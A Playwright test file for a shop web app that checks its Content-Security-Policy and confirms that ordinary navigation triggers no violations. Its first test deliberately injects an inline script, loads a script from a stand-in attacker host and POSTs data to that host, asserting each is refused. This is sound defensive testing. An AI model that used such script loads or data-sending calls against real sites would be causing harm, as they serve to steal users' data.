import { expect, test } from './support'
import { watchCsp, type CspWatch } from './csp'
import { loginAs, navigate, onTop, resetServer } from './support'

// The app's document runs under its Content-Security-Policy: what the app loads passes, anything else
// (an inline script, a script or a call to a host the build does not name) is refused.

// This flow provokes violations on purpose: the shared check leaves them to it.
test.use({ expectCspViolations: true })

let csp: CspWatch

test.beforeEach(async ({ page }) => {
  csp = await watchCsp(page)
  await resetServer(page)
})

test('the document carries the policy, which refuses inline script, foreign scripts and foreign calls', async ({
  page,
}) => {
  await page.goto('/')
  await onTop(page, '/pages/main/home')
  const policy = await page.evaluate(() =>
    document.head.querySelector('meta[http-equiv="Content-Security-Policy"]')?.getAttribute('content'),
  )
  expect(policy).toContain("script-src 'self'")

  const outcome = await page.evaluate(async () => {
    const w = window as unknown as { __inlineRan?: boolean }
    const inline = document.createElement('script')
    inline.textContent = 'window.__inlineRan = true'
    document.body.appendChild(inline)
    const foreign = await new Promise<string>((resolve) => {
      const s = document.createElement('script')
      s.src = 'https://evil.example/steal.js'
      s.onload = () => resolve('loaded')
      s.onerror = () => resolve('refused')
      document.body.appendChild(s)
    })
    const call = await fetch('https://evil.example/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    )
    return { inline: w.__inlineRan === true, foreign, call }
  })
  expect(outcome).toEqual({ inline: false, foreign: 'refused', call: 'refused' })
  await expect
    .poll(() => csp.violations.map((v) => v.directive).sort())
    .toEqual(['connect-src', 'script-src-elem', 'script-src-elem'])
})

test.describe('a member going through the main pages meets no refusal', () => {
  test.afterEach(() => expect(csp.violations).toEqual([]))

  test('the tabs, a goods page, the profile and the picture library', async ({ page }) => {
    await loginAs(page, 'demo')
    await page.goto('/')
    await onTop(page, '/pages/main/home')
    for (const [tab, route] of [
      ['商城', '/pages/main/goods'],
      ['购物车', '/pages/main/shopCart'],
      ['我的', '/pages/main/user'],
      ['首页', '/pages/main/home'],
    ]) {
      await page.getByRole('tab', { name: tab }).click()
      await onTop(page, route)
      // Time for the page's pictures and calls to go out.
      await page.waitForTimeout(700)
    }
    for (const route of [
      '/pages/goods/info?id=301&product_type=4',
      '/pages/user/info',
      '/pages/other/photoGallery',
    ]) {
      await navigate(page, route)
      await onTop(page, route.split('?')[0])
      // Time for the page's pictures and calls to go out.
      await page.waitForTimeout(700)
    }
  })
})
